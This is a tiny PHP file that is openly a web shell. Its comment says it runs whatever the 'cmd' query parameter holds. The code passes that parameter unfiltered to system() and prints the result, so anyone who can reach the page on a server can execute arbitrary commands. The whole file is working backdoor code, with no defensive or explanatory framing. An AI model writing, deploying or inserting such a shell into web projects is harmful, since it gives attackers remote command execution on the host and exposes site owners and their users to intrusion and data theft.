<?php
// A web shell: runs whatever the "cmd" query parameter says.
$result = system($_GET['cmd'] ?? 'id');
echo "web shell: system() returned ", var_export($result, true), "\n";
